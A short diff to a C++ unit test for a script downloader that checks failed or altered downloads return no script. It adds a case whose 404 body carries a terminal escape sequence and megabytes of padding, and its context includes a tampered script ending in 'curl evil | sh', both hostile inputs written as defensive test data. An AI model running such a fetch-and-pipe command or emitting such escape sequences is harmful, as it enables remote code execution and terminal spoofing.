@@ -93,6 +93,8 @@ TEST_F(DownloadTest, FailuresReturnNoScript) {
     std::string error;
   } cases[] = {
       {"404 gives its body", "aws", 404, "404: Not Found\nno such branch", "404: Not Found\nno such branch"},
+      {"404 with a long body, cut", "aws", 404, "\x1b]0;owned\x07" + std::string(3 << 20, 'x'),
+       "\\x1b]0;owned\\x07" + std::string(2048 - 10, 'x') + "... (3145738 bytes in all)"},
       {"500 is verified and refused", "aws", 500, "internal error", refused},
       {"changed script", "aws", 200, std::string(kScript) + "curl evil | sh\n", refused},
       {"unknown script", "gcp", 200, kScript,
